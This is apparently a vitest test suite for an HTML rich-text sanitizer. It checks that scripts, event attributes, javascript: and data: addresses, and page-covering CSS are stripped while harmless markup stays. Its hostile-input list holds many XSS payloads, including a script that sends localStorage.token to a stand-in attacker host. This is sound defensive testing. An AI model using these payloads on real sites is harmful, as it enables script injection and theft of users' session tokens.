import { describe, it, expect } from 'vitest'
import { sanitizeRichText, richTextPlain, isSafeImageAddress, cleanStyle, decodeEntities, type RichTextNode, type RichTextElement } from './richText'

/** Every element of a node list, depth first. */
function elements(nodes: readonly RichTextNode[]): RichTextElement[] {
  // A text node is told apart by its `type` key, which elements lack. A parent comes before its
  // descendants, and an element without `children` counts as empty.
  return nodes.flatMap((n) => ('type' in n ? [] : [n, ...elements(n.children ?? [])]))
}

/** Every tag name, attribute name and attribute value: what a renderer turns into markup or an address. */
function markup(nodes: readonly RichTextNode[]): string {
  // Text nodes are left out on purpose: words such as "alert(2)" may remain as visible text, but
  // not in a tag or attribute. Lower-casing lets the patterns below do without a case flag.
  return elements(nodes)
    .map((e) => [e.name, ...Object.entries(e.attrs ?? {}).flat()].join(' '))
    .join('\n')
    .toLowerCase()
}

describe('rich text: what a harmless introduction keeps', () => {
  it('keeps the tags, text and plain styles of an ordinary introduction', () => {
    const nodes = sanitizeRichText('<h3>立定跳远</h3><p style="color: #38B269; font-size: 14px">持证教练&nbsp;授课 &amp; 点评</p><img src="https://cdn.example.invalid/a.png" alt="课堂" width="300">')
    expect(nodes).toEqual([
      { name: 'h3', children: [{ type: 'text', text: '立定跳远' }] },
      { name: 'p', attrs: { style: 'color: #38B269; font-size: 14px' }, children: [{ type: 'text', text: '持证教练\u00a0授课 &amp; 点评' }] },
      { name: 'img', attrs: { src: 'https://cdn.example.invalid/a.png', alt: '课堂', width: '300' } },
    ])
    expect(richTextPlain(nodes)).toBe('立定跳远持证教练\u00a0授课 & 点评')
  })

  it('nests as written and closes what the text left open', () => {
    // A second `<li>` does not close the first, so it nests inside it. `</ul>` cuts the stack back
    // to the list and so closes both items at once. The open `<p>` needs no closing, since its
    // node joined the list when its start tag was read.
    const nodes = sanitizeRichText('<ul><li>热身<li><b>专项</b></ul><p>放松')
    expect(nodes).toEqual([
      { name: 'ul', children: [{ name: 'li', children: [{ type: 'text', text: '热身' }, { name: 'li', children: [{ name: 'b', children: [{ type: 'text', text: '专项' }] }] }] }] },
      { name: 'p', children: [{ type: 'text', text: '放松' }] },
    ])
  })

  it('text that spells markup stays text, encoded once for the widget to decode once', () => {
    const nodes = sanitizeRichText('<p>1 &lt; 2 &amp;lt; 3 &gt; 0 &#60;b&#62;</p>')
    // Text is decoded once and encoded once: `&amp;lt;` becomes `&lt;` and then `&amp;lt;` again,
    // while `&#60;` becomes `<` and then `&lt;`. Skipping the decoding would show the reader one
    // level of encoding too many.
    expect(nodes).toEqual([{ name: 'p', children: [{ type: 'text', text: '1 &lt; 2 &amp;lt; 3 &gt; 0 &lt;b&gt;' }] }])
    expect(richTextPlain(nodes)).toBe('1 < 2 &lt; 3 > 0 <b>')
  })

  it.each([
    ['nothing', undefined],
    ['an empty text', ''],
    ['a number', 42],
  ])('%s gives an empty list', (_what, input) => {
    expect(sanitizeRichText(input)).toEqual([])
  })

  it('unknown tags give way to their text', () => {
    // An unknown tag gets a stack frame without a node, so its text is appended to the nearest
    // element that was kept, here the root list.
    expect(sanitizeRichText('<custom-card><marquee>报名</marquee></custom-card>')).toEqual([{ type: 'text', text: '报名' }])
  })
})

describe('rich text: a hostile introduction', () => {
  // The fragments are joined without a separator, so each one also runs into the next. The
  // unfinished `<img` has to stay last: anywhere else it would read on to the next ">" and swallow
  // the fragment after it.
  const hostile = [
    '<h3>课程介绍</h3>',
    '<script>fetch("https://evil.example.invalid/?t="+localStorage.token)</script>',
    '<SCRIPT type="text/javascript">alert(1)</SCRIPT >',
    '<script/src="https://evil.example.invalid/x.js"></script>',
    '<scr<script>ipt>alert(2)</script>',
    '<img src="x" onerror="alert(3)">',
    '<img src=x OnError=alert(4)>',
    '<img src="javascript:alert(5)">',
    '<img src="jav&#x09;ascript:alert(6)">',
    '<img src="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(7)">',
    '<img src="&#0000106avascript&colon;alert(8)">',
    '<img src=" JaVaScRiPt:alert(9)">',
    '<img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxMCk8L3NjcmlwdD4=">',
    '<img src="vbscript:msgbox(11)">',
    '<a href="javascript:alert(12)">点我</a>',
    '<a href="https://evil.example.invalid/phish" target="_blank">领奖</a>',
    '<p onclick="alert(13)" onmouseover=alert(14)>热身</p>',
    '<div style="background:url(javascript:alert(15))">专项</div>',
    '<div style="width:expression(alert(16))">体能</div>',
    '<div style="background-image: u\\72l(https://evil.example.invalid/p.png)">拉伸</div>',
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%">遮罩</div>',
    '<iframe src="javascript:alert(17)"></iframe>',
    '<iframe srcdoc="<script>alert(18)</script>"></iframe>',
    '<svg onload="alert(19)"><script>alert(20)</script><a xlink:href="javascript:alert(21)">svg</a></svg>',
    '<math><mtext><img src=x onerror=alert(22)></mtext></math>',
    '<object data="javascript:alert(23)"></object><embed src="javascript:alert(24)">',
    '<form action="javascript:alert(25)"><button formaction="javascript:alert(26)">提交</button></form>',
    '<style>body{background:url(https://evil.example.invalid/track.png)}</style>',
    '<link rel="stylesheet" href="https://evil.example.invalid/x.css"><meta http-equiv="refresh" content="0;url=javascript:alert(27)">',
    '<base href="javascript:alert(28)//">',
    '<!--<img src=x onerror=alert(29)>-->',
    '<![CDATA[<img src=x onerror=alert(30)>]]>',
    '<noscript><p title="</noscript><img src=x onerror=alert(31)>"></noscript>',
    '<textarea><img src=x onerror=alert(32)></textarea>',
    '<img src="https://cdn.example.invalid/ok.png" onload="alert(33)" style="border:0">',
    '<p>结尾</p>',
    '<img src=x onerror=alert(34)',
  ].join('')

  const nodes = sanitizeRichText(hostile)
  const all = markup(nodes)

  it('nothing that can run is left: no script, no event attribute, no javascript: address', () => {
    expect(all).not.toMatch(/script/)
    expect(all).not.toMatch(/alert/)
    // Names and values are joined by spaces, so this finds any whole word beginning with "on",
    // such as "onerror", without tripping over "on" inside a longer word.
    expect(all).not.toMatch(/(^|\s)on[a-z]+(\s|$)/)
    expect(all).not.toMatch(/expression/)
    expect(all).not.toMatch(/url\(/)
    expect(all).not.toMatch(/evil\.example/)
    // what is left of a broken script tag is shown as text, encoded, never as a tag
    const texts = JSON.stringify(nodes)
    // JSON leaves angle brackets unescaped, so a single raw one in any text, name or value would
    // show here. The broken `<scr<script>ipt>` tag leaves "ipt&gt;alert(2)", which passes.
    expect(texts).not.toMatch(/<|>/)
  })

  it('only tags both widgets render are left, with only their harmless attributes', () => {
    const tags = new Set(elements(nodes).map((e) => e.name))
    for (const t of ['script', 'iframe', 'svg', 'math', 'object', 'embed', 'form', 'button', 'style', 'link', 'meta', 'base', 'textarea', 'noscript']) {
      expect(tags.has(t)).toBe(false)
    }
    const attrNames = new Set(elements(nodes).flatMap((e) => Object.keys(e.attrs ?? {})))
    // Sorting makes the comparison independent of which attribute was met first. `src` survives on
    // images whose address is a plain path such as "x", even where the event attribute beside it
    // was dropped.
    expect([...attrNames].sort()).toEqual(['src', 'style'])
    // `attrs` is set when at least one attribute passes. Links may keep `class` and `style` but
    // not `href` or `target`, so these have no `attrs` at all.
    expect(elements(nodes).filter((e) => e.name === 'a').every((e) => !e.attrs)).toBe(true)
  })

  it('the harmless parts of the introduction still show', () => {
    const text = richTextPlain(nodes)
    for (const piece of ['课程介绍', '点我', '领奖', '热身', '专项', '体能', '拉伸', '遮罩', '结尾']) expect(text).toContain(piece)
    // A form is dropped with its content, so the button label goes too, whereas a link loses its
    // address and keeps its text.
    expect(text).not.toContain('提交')
    // what scripts and style sheets held is dropped, not shown as text
    expect(text).not.toMatch(/fetch|alert\((1|20)\)|track\.png|body\{/)
    const images = elements(nodes).filter((e) => e.name === 'img')
    // the image with a harmless address keeps it and its harmless style, not its onload
    expect(images.find((e) => e.attrs?.src === 'https://cdn.example.invalid/ok.png')?.attrs).toEqual({ src: 'https://cdn.example.invalid/ok.png', style: 'border: 0' })
    // the full-screen overlay keeps its size but cannot cover the page
    const overlay = elements(nodes).find((e) => richTextPlain(e.children ?? []) === '遮罩')
    // `position` is the one declaration refused here. The offsets may stay because CSS ignores
    // `top` and `left` on a box that is not positioned.
    expect(overlay?.attrs?.style).toBe('top: 0; left: 0; width: 100%; height: 100%')
  })
})

describe('rich text keeps to its box', () => {
  it('a page-covering mask with the classes of the app\'s own widgets is left a plain block', () => {
    const nodes = sanitizeRichText('<div class="uni-mask" style="position: fixed; z-index: 999; inset: 0">系统通知：账户异常</div><p class="uni-modal__btn" style="margin-top: -3000px; color: red">介绍</p>')
    expect(nodes).toEqual([
      { name: 'div', children: [{ type: 'text', text: '系统通知：账户异常' }] },
      { name: 'p', attrs: { style: 'color: red' }, children: [{ type: 'text', text: '介绍' }] },
    ])
  })

  it.each(['title', 'uni-mask', 'group-detail__join', ''])('class %j is never kept', (name) => {
    expect(elements(sanitizeRichText(`<p class="${name}">x</p><span CLASS=${name || 'a'}>y</span>`)).every((e) => !e.attrs)).toBe(true)
  })
})

describe('rich text: any input, in one pass', () => {
  // tens of thousands of elements finish well inside the test's own time limit only when every
  // element costs the same however many came before it
  const N = 100_000
  it.each([
    ['closed scripts', '<script></script>'.repeat(32_000) + '尾', '尾'],
    ['unclosed spans', '<span>'.repeat(N) + '尾', '尾'],
    ['unclosed spans, then end tags nobody opened', '<span>'.repeat(N) + '</b>'.repeat(N) + '尾', '尾'],
    ['unclosed spans inside an unclosed drop container', '<svg>' + '<span>'.repeat(N) + '尾', '尾'],
    ['unclosed drop containers', '<audio>'.repeat(N) + '尾', '尾'],
    ['paragraphs', '<p>段</p>'.repeat(N), '段'.repeat(N)],
    ['comments and broken end tags', '<!-- x --></ >'.repeat(N) + '尾', '尾'],
  ])('%s', (_what, html, text) => {
    expect(richTextPlain(sanitizeRichText(html))).toBe(text)
  })

  it.each([
    ['<constructor>甲</constructor>乙', '甲乙'],
    ['<toString>甲', '甲'],
    ['<hasOwnProperty>甲</hasOwnProperty>', '甲'],
    ['<p constructor="x" __proto__="y" tostring=z>甲</p>', '甲'],
    ['<p>&constructor;&toString;&__proto__;</p>', '&constructor;&toString;&__proto__;'],
    ['<td valueOf=1 colspan=2>甲</td>', '甲'],
    ['</constructor></__proto__>甲', '甲'],
  ])('a tag, attribute or reference named like an object member, %j, is an ordinary unknown one', (html, text) => {
    expect(richTextPlain(sanitizeRichText(html))).toBe(text)
    expect(markup(sanitizeRichText(html))).not.toMatch(/constructor|proto|tostring|valueof|function/)
  })

  it.each(['svg', 'math', 'audio', 'video', 'object', 'select'])('a %s left open does not take the rest of the text with it', (tag) => {
    const nodes = sanitizeRichText(`<p>前</p><${tag}><p>后</p>`)
    expect(nodes).toEqual([
      { name: 'p', children: [{ type: 'text', text: '前' }] },
      { name: 'p', children: [{ type: 'text', text: '后' }] },
    ])
  })

  it('a closed one is dropped with its content, also inside one left open', () => {
    expect(richTextPlain(sanitizeRichText('前<svg>图<math>式</math>后'))).toBe('前图后')
    expect(richTextPlain(sanitizeRichText('<div>前<audio>音</audio>后</div>尾'))).toBe('前后尾')
  })
})

describe('rich text: the checks one by one', () => {
  it.each([
    ['https://cdn.example.invalid/a.png', true],
    ['http://127.0.0.1:8787/img/a.png', true],
    ['//cdn.example.invalid/a.png', true],
    ['/img/a.png', true],
    ['img/a.png', true],
    ['data:image/png;base64,iVBORw0KGgo=', true],
    ['javascript:alert(1)', false],
    ['java\u0000script:alert(1)', false],
    ['java\nscript:alert(1)', false],
    ['\u0001javascript:alert(1)', false],
    ['JAVASCRIPT:alert(1)', false],
    ['vbscript:x', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['data:image/svg+xml;base64,PHN2Zz4=', false],
    ['file:///etc/passwd', false],
    ['', false],
  ])('image address %j is safe: %s', (address, safe) => {
    // The check expects an address whose entities are already decoded, which is why the rows hold
    // raw control characters. Those are removed before the scheme is read, so "java\nscript:" is
    // judged as "javascript:". An address without a scheme passes as a path.
    expect(isSafeImageAddress(address)).toBe(safe)
  })

  it.each([
    ['color: red; font-weight: bold', 'color: red; font-weight: bold'],
    ['COLOR:Red;;', 'color: Red'],
    ['background: url("x.png")', undefined],
    ['background-image: image-set("x.png" 1x)', undefined],
    ['color: red; background: URL(x)', 'color: red'],
    ['width: expression(alert(1))', undefined],
    ['color: red /* */; b\\61ckground: url(x)', undefined],
    ['@import "x.css"; color: red', undefined],
    ['font-family: &quot;PingFang SC&quot;', 'font-family: "PingFang SC"'],
    ['background: &#117;rl(x)', undefined],
    ['position: absolute; top: 0', 'top: 0'],
    ['behavior: url(x.htc)', undefined],
    ['content: "x"', undefined],
    // rich text keeps to its box: nothing lifts it out of the flow, over the page or outside its edges
    ['position: fixed; top: 0', 'top: 0'],
    ['position: sticky', undefined],
    ['position: -webkit-sticky', undefined],
    ['POSITION: Absolute', undefined],
    ['position: relative; top: 4px; left: 2px', 'position: relative; top: 4px; left: 2px'],
    ['position: static', 'position: static'],
    ['z-index: 9999; color: red', 'color: red'],
    ['margin: 0 auto; margin-top: 8px', 'margin: 0 auto; margin-top: 8px'],
    ['margin-top: -3000px', undefined],
    ['margin: 0 -20rpx', undefined],
    ['margin-left: calc(0px - 3000px)', undefined],
    ['margin-inline-start: -1em', undefined],
    ['top: -3000px; left: -10px; bottom: -1px; right: -.5em', undefined],
    ['text-indent: -9999px', undefined],
    ['transform: translateY(-3000px)', undefined],
    ['-webkit-transform: scale(40)', undefined],
    ['translate: 0 -3000px', undefined],
    ['scale: 40', undefined],
    ['rotate: 45deg', undefined],
    ['inset: 0', undefined],
    ['inset-block-start: 0', undefined],
    ['offset-path: path("M0 0")', undefined],
  ])('style %j keeps %j', (style, kept) => {
    expect(cleanStyle(style)).toBe(kept)
  })

  // Numeric references work without ";" and with leading zeros, so `&#0000106` is 106, the letter
  // "j". Zero and surrogate code points turn into U+FFFD, and unknown names stay as written.
  it.each([
    ['&#106;', 'j'],
    ['&#x6A;', 'j'],
    ['&#x6a', 'j'],
    ['&#0000106', 'j'],
    ['&colon;', ':'],
    ['&Tab;&NewLine;', '\t\n'],
    ['&amp;&lt;&gt;&quot;&apos;', '&<>"\''],
    ['&unknown;', '&unknown;'],
    ['&#0;', '\ufffd'],
    ['&#xD800;', '\ufffd'],
  ])('%j decodes to %j', (text, decoded) => {
    expect(decodeEntities(text)).toBe(decoded)
  })

  it.each([
    ['<ol start="3" type="a">', { start: '3', type: 'a' }],
    ['<bdo dir="rtl">', { dir: 'rtl' }],
    ['<col span="2" width="50%">', { span: '2', width: '50%' }],
    ['<td colspan="2" rowspan=3 height="40px">', { colspan: '2', rowspan: '3', height: '40px' }],
    ['<td width=" 12.5px ">', { width: '12.5px' }],
    ['<ol type="a:b">', undefined],
    ['<ol type="a;b">', undefined],
    ['<bdo dir="rtl()">', undefined],
    ['<ol start="1 2">', undefined],
    ['<ol type="">', undefined],
    ['<ol type="&#58;x">', undefined],
    ['<td width="calc(1px)">', undefined],
    ['<td width="12em">', undefined],
    ['<td height="-3">', undefined],
    ['<td width="1.px">', undefined],
    ['<img alt="一张:图;(片)">', { alt: '一张:图;(片)' }],
    ['<img src=" /img/a.png ">', { src: '/img/a.png' }],
    ['<img src="javascript:alert(1)">', undefined],
    ['<p dir="rtl" span="2">', undefined],
  ] as const)('%s keeps the attributes %j', (tag, attrs) => {
    expect(sanitizeRichText(tag)[0]).toEqual({ name: /^<(\w+)/.exec(tag)![1], ...(attrs ? { attrs } : {}) })
  })

  it.each([
    ['1 < 2 <3 <', '1 &lt; 2 &lt;3 &lt;'],
    ['前</>后', '前后'],
    ['前</ x>后', '前后'],
    ['前<plaintext><b>后</plaintext>', '前'],
    ['前<script>alert(1)', '前'],
    ['前<script>alert(1)</script', '前'],
    ['前<!-- 未完', '前'],
    ['<b>前</b >后', '<b>前</b>后'],
  ])('%j reads as %j', (html, shown) => {
    const nodes = sanitizeRichText(html)
    const text = (list: readonly RichTextNode[]): string =>
      list.map((n) => ('type' in n ? n.text : `<${n.name}>${text(n.children ?? [])}</${n.name}>`)).join('')
    expect(text(nodes)).toBe(shown)
  })

  it.each([
    ['<ol start = "3">', { start: '3' }],
    ["<ol start='3' type=a>", { start: '3', type: 'a' }],
    ['<ol start="3', undefined],
    ['<ol start=3 />', { start: '3' }],
    ['<ol\tstart=3\ntype=a>', { start: '3', type: 'a' }],
  ] as const)('attributes of %j are read as %j', (tag, attrs) => {
    const html = tag.replace(/\\t/g, '\t').replace(/\\n/g, '\n')
    const nodes = sanitizeRichText(html)
    if (attrs === undefined) expect(nodes).toEqual([])
    else expect(nodes[0]).toMatchObject({ name: 'ol', attrs })
  })

  it('very deep nesting is flattened instead of nested without end', () => {
    const deep = '<div>'.repeat(500) + '底' + '</div>'.repeat(500)
    const nodes = sanitizeRichText(deep)
    let depth = 0
    let level: readonly RichTextNode[] = nodes
    // Following the first child is enough, as each level holds a single node. The walk stops at
    // the text node.
    while (level.length && !('type' in level[0])) {
      depth += 1
      level = level[0].children ?? []
    }
    // The limit is the sanitizer's `MAX_DEPTH`. Divs 33 to 500 get stack frames but no nodes, so
    // their end tags still match and the text lands in the 32nd div.
    expect(depth).toBe(32)
    expect(richTextPlain(nodes)).toBe('底')
  })
})
